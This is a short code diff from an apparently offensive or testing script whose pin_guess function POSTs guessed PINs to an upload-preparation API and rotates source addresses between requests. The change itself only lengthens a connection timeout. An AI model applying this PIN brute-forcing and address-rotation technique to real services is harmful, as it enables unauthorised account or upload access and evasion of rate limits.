@@ -805,7 +805,7 @@ def pin_guess(args):
                 state["next"] += 1
                 state["source"] += 1
                 state["sent"] += 1
-            c = http.client.HTTPSConnection(args.host, args.port, context=ctx, timeout=20, source_address=(src, 0))
+            c = http.client.HTTPSConnection(args.host, args.port, context=ctx, timeout=120, source_address=(src, 0))
             try:
                 c.request("POST", "/api/dozuvurez/v2/prepare-upload?pin=" + guess, body,
                           {"Content-Type": "application/json"})
